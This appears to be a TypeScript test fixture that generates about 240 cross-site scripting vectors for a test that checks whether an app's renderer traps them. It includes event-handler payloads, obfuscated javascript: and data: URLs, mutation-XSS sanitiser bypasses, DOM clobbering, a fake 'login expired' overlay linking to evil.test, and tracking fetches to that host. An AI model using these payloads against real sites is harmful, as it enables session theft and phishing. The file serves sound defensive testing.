// Our own corpus of script-injection vectors, by family. Every vector that would work calls `alert`, `confirm`,
// `prompt` or `print`, sets `__pwned`, leaves the page or fetches from `evil.test`: the journey traps all of them.

const CALLS = ['alert(1)', 'confirm(1)', 'prompt(1)', 'window.__pwned=1', 'print()', 'top.alert(document.domain)']

/** Event handler attributes on elements that fire them by themselves. */
function eventHandlers(): string[] {
  // Pairs of template and label. A template holds at most one `$`, the place where the call goes;
  // the label is for the reader and is dropped by the loop below. Some templates leave the
  // attribute value unquoted and others wrap it in single or double quotes, so a call used here
  // must not contain spaces or quotes, or it would break the markup around it.
  const tags: Array<[string, string]> = [
    ['<img src=x onerror="$">', 'img'],
    ['<img src="x" ONERROR=$>', 'img upper'],
    ['<svg onload="$"></svg>', 'svg'],
    ['<body onload="$">', 'body'],
    ['<details open ontoggle="$">d</details>', 'details'],
    ['<video src=x onerror="$"></video>', 'video'],
    ['<audio src=x onerror="$"></audio>', 'audio'],
    ['<input autofocus onfocus="$">', 'input'],
    ['<select autofocus onfocus="$"></select>', 'select'],
    ['<textarea autofocus onfocus="$"></textarea>', 'textarea'],
    ['<iframe onload="$"></iframe>', 'iframe'],
    ['<object data=x onerror="$"></object>', 'object'],
    ['<marquee onstart="$">m</marquee>', 'marquee'],
    ['<div style="animation:spin 1s" onanimationstart="$">a</div>', 'animation'],
    ['<img src=x onerror=\'$\'//>', 'img quote'],
    ['<img/src=x/onerror=$>', 'img slashes'],
    ['<img src=x onerror&#x3d;"$">', 'entity equals'],
    ['<p onmouseover="$" style="position:fixed;inset:0">p</p>', 'hover layer'],
    ['<a href="#" onclick="$">a</a>', 'click'],
    ['<img src=x:x onerror=eval(atob("YWxlcnQoMSk="))>', 'eval'],
  ]
  const out: string[] = []
  // Takes the first four of `CALLS`, so their order matters: three dialog functions and the
  // `__pwned` marker. `replace` with a string swaps the first `$` only, and a call containing `$&`
  // or the like would be read as a replacement pattern. Twenty templates by four calls make 80
  // strings. Nothing is deduplicated: a template without `$` comes out the same for each call.
  for (const [template] of tags) for (const call of CALLS.slice(0, 4)) out.push(template.replace('$', call))
  return out
}

/** Script addresses in every attribute that takes an address, in the spellings browsers forgive. */
function scriptAddresses(): string[] {
  // The same kind of address in spellings that differ as text but may be read alike. Browsers trim
  // a leading space and drop tabs and line breaks inside an address, and the HTML parser resolves
  // character references before the address is looked at. A filter that compares the raw text
  // would miss these. In the last one `//` opens a script comment, which the encoded line break
  // ends, so the call after it would run.
  const spellings = [
    'javascript:alert(1)',
    'JaVaScRiPt:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'java\nscript:alert(1)',
    'jav&#x61;script:alert(1)',
    '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)',
    'javascript&colon;alert(1)',
    'vbscript:msgbox(1)',
    'javascript://%0aalert(1)',
  ]
  // Each function puts the spelling into a double-quoted attribute without escaping it. That is on
  // purpose needed here: escaping would turn `&#x61;` into plain text and spoil the vector. In
  // return a spelling must not contain a double quote. The `base` entry adds a slash because its
  // address serves as the prefix for relative links on the page.
  const places = [
    (u: string) => `<a href="${u}">点击查看</a>`,
    (u: string) => `<iframe src="${u}"></iframe>`,
    (u: string) => `<form action="${u}"><button>提交</button></form>`,
    (u: string) => `<button formaction="${u}">go</button>`,
    (u: string) => `<object data="${u}"></object>`,
    (u: string) => `<embed src="${u}">`,
    (u: string) => `<area href="${u}">`,
    (u: string) => `<base href="${u}/">`,
  ]
  const out: string[] = []
  // Ten spellings by eight places make 80 strings. The spelling is the outer loop, so the eight
  // uses of one spelling stand next to each other in the corpus.
  for (const spelling of spellings) for (const place of places) out.push(place(spelling))
  return out
}

/** `data:` addresses that carry a document or a script. */
const DATA_URLS = [
  '<a href="data:text/html,<script>alert(1)</script>">a</a>',
  '<iframe src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></iframe>',
  '<object data="data:text/html,<script>alert(1)</script>"></object>',
  '<embed src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/>">',
  '<script src="data:text/javascript,alert(1)"></script>',
  '<a href="data:application/javascript,alert(1)">a</a>',
  '<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert(1)</script>">',
]

/** SVG: its own script, handlers, animations that set addresses, foreign content. */
const SVG = [
  '<svg><script>alert(1)</script></svg>',
  '<svg><script href="data:,alert(1)"></script></svg>',
  '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"></animate></svg>',
  '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text x="20" y="20">点我</text></a></svg>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)></svg>#x"/></svg>',
  '<svg><image href="https://evil.test/x.png"/></svg>',
  '<svg><style>@import url(https://evil.test/s.css)</style></svg>',
  '<svg><desc><img src=x onerror=alert(1)></desc></svg>',
  '<svg viewBox="0 0 10 10" style="position:fixed;inset:0"><a href="https://evil.test"><rect width="10" height="10"/></a></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">alert(1)</handler></svg>',
]

/** MathML and the namespace confusions that turn sanitised markup back into script. */
const MATHML_AND_MUTATION = [
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mtext><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<title><img src=x onerror=alert(1)></title>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<style><img src=x onerror=alert(1)></style>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>',
  '<template><img src=x onerror=alert(1)></template>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<![CDATA[><img src=x onerror=alert(1)>]]>',
  '<a title="a\u0000"><img src=x onerror=alert(1)>',
  '<div><table><tr><td><svg><desc><table><tr><td><img src=x onerror=alert(1)>',
  '<select><template><style><img src=x onerror=alert(1)></style></template></select>',
  '<isindex action="javascript:alert(1)" type=submit>',
]

/** Names that shadow the page's own globals and document members. */
const CLOBBERING = [
  '<img name="cdnurl" src="/assets/x.png">',
  '<form id="config"><input name="appurl" value="https://evil.test"></form>',
  '<a id="location" href="https://evil.test">a</a>',
  '<img name="getElementById">',
  '<form name="body"></form>',
  '<img id="__vue_app__">',
  '<a id="defaultView" href="javascript:alert(1)">a</a>',
  '<iframe name="alert" srcdoc="x"></iframe>',
  '<form id="localStorage"><input id="getItem"></form>',
  '<embed name="cookie">',
]

/** Styles that cover the app, take its taps, fetch another host or run script. */
const CSS = [
  '<a href="https://evil.test/login" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">登录已过期，请点击重新登录</a>',
  '<a href="/" style="position:fixed;inset:0;opacity:0;z-index:99999">x</a>',
  '<div style="position:fixed;bottom:0;left:0;width:100%;height:60px;background:#f60;color:#fff">立即预约 仅需¥9.9</div>',
  '<div class="van-overlay">遮罩</div>',
  '<div class="splash">启动</div>',
  '<p style="background:url(https://evil.test/bg.png)">背景</p>',
  '<p style="background-image:url(&quot;https://evil.test/q.png&quot;)">背景</p>',
  '<p style="list-style:url(https://evil.test/l.png)">列表</p>',
  '<p style="width:expression(alert(1))">旧写法</p>',
  '<p style="behavior:url(#default#time2)">x</p>',
  '<style>@import "https://evil.test/s.css";</style>',
  '<link rel="stylesheet" href="https://evil.test/s.css">',
  '<p style="transform:scale(50);transform-origin:0 0">放大</p>',
  '<p style="margin-top:-2000px">上移</p>',
  '<img src="https://evil.test/track.gif" width="1" height="1">',
  '<img srcset="https://evil.test/a.png 1x">',
  '<picture><source srcset="https://evil.test/p.png"><img src="/assets/x.png"></picture>',
  '<video poster="https://evil.test/poster.png"></video>',
  '<a href="https://evil.test" ping="https://evil.test/ping">外链</a>',
  '<a href="//evil.test/x" target="_blank">外链</a>',
]

/** Plain-text breakouts, for the views that show server text as text. */
const TEXT_BREAKOUTS = [
  '"><script>alert(1)</script>',
  "'><img src=x onerror=alert(1)>",
  '</textarea><img src=x onerror=alert(1)>',
  '{{constructor.constructor("alert(1)")()}}',
  '${alert(1)}',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '%3Cscript%3Ealert(1)%3C/script%3E',
  '&lt;img src=x onerror=alert(1)&gt;',
  '\u202E<img src=x onerror=alert(1)>',
  '<img src=x onerror=alert(1)>\u0000',
]

/**
 * Joins the families in a fixed order and builds a new array on each call, so a caller may change
 * its copy. With the lists as they stand this gives 80 + 80 + 8 + 12 + 20 + 10 + 20 + 10 = 240
 * vectors. The journey expects at least 200, so a family can shrink a little but not vanish
 * unnoticed if it is one of the two large ones.
 */
export function xssCorpus(): string[] {
  return [
    ...eventHandlers(),
    ...scriptAddresses(),
    ...DATA_URLS,
    ...SVG,
    ...MATHML_AND_MUTATION,
    ...CLOBBERING,
    ...CSS,
    ...TEXT_BREAKOUTS,
  ]
}

/** The corpus in batches of `size`, each batch one record's text. */
export function corpusBatches(size: number): string[] {
  // The order is the same on every call, so a given batch number stands for the same vectors in
  // each view.
  const all = xssCorpus()
  const out: string[] = []
  // Cuts the corpus into runs of `size` and puts a small paragraph between neighbours. The last
  // batch takes what is left: 240 vectors in batches of 50 give four full ones and one of 40.
  // `size` must be at least 1, because with 0 the index would never advance and the loop would not
  // end. Vectors in one batch are parsed as one text, so an element left open in one can change
  // how the next is read.
  for (let i = 0; i < all.length; i += size) out.push(all.slice(i, i + size).join('\n<p>—</p>\n'))
  return out
}
